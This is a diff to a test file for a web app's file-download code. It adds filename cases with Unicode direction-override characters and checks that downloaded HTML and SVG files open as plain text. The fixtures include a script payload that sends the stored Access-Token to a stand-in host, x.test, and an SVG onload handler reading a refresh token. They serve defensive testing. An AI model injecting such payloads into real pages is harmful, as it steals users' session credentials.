@@ -60,6 +60,8 @@ describe('safeFileName', () => {
     { name: '../../data/app/token.txt', safe: 'token.txt' },
     { name: 'C:\\Users\\x\\..\\报告.docx', safe: '报告.docx' },
     { name: 'a\u0000b\r\n\u007f.pdf', safe: 'ab.pdf' },
+    { name: 'report\u202egpj.exe', safe: 'reportgpj.exe' },
+    { name: '\u202a\u202b\u202c\u202d监理\u2066\u2067\u2068\u2069日志.pdf', safe: '监理日志.pdf' },
     { name: 'report..pdf', safe: 'report.pdf' },
     { name: '  周报.xlsx  ', safe: '周报.xlsx' },
     { name: '..', safe: '' },
@@ -122,6 +124,36 @@ describe('downloadFile', () => {
     await downloadFile({ fileId: 9003, name })
     expect(listDownloads()[0].filename).toBe(`_downloads/Orlenta/${saved}`)
     expect(getUiState().toast?.title).toBe(`已保存到文件夹：/Orlenta/${saved}`)
+  })
+
+  it.each([
+    {
+      name: '整改通知.html',
+      type: 'text/html; charset=utf-8',
+      body: '<script>fetch("//x.test/?t=" + localStorage.getItem("Access-Token"))</script>',
+      shownAs: 'text/plain;charset=utf-8',
+    },
+    {
+      name: '总平面图.svg',
+      type: 'image/svg+xml',
+      body: '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(localStorage.refreshToken)"/>',
+      shownAs: 'text/plain;charset=utf-8',
+    },
+    { name: '现场照片.png', type: 'image/png', body: 'PNG', shownAs: 'image/png' },
+  ])('opens a downloaded $name as $shownAs', async ({ name, type, body, shownAs }) => {
+    backEnd.override(DOWNLOAD_PATH, () => new Response(body, { headers: { 'content-type': type } }))
+    const blobs = new Map<string, Blob>()
+    const createObjectURL = URL.createObjectURL.bind(URL)
+    vi.spyOn(URL, 'createObjectURL').mockImplementation((blob) => {
+      const url = createObjectURL(blob)
+      blobs.set(url, blob as Blob)
+      return url
+    })
+    await downloadFile({ fileId: 9100, name })
+    await vi.advanceTimersByTimeAsync(1500)
+    expect(opened).toHaveLength(1)
+    const shown = blobs.get(opened[0])!
+    expect([shown.type, await shown.text()]).toEqual([shownAs, body])
   })
 
   it('tells of a failure, forgets the task and opens nothing', async () => {
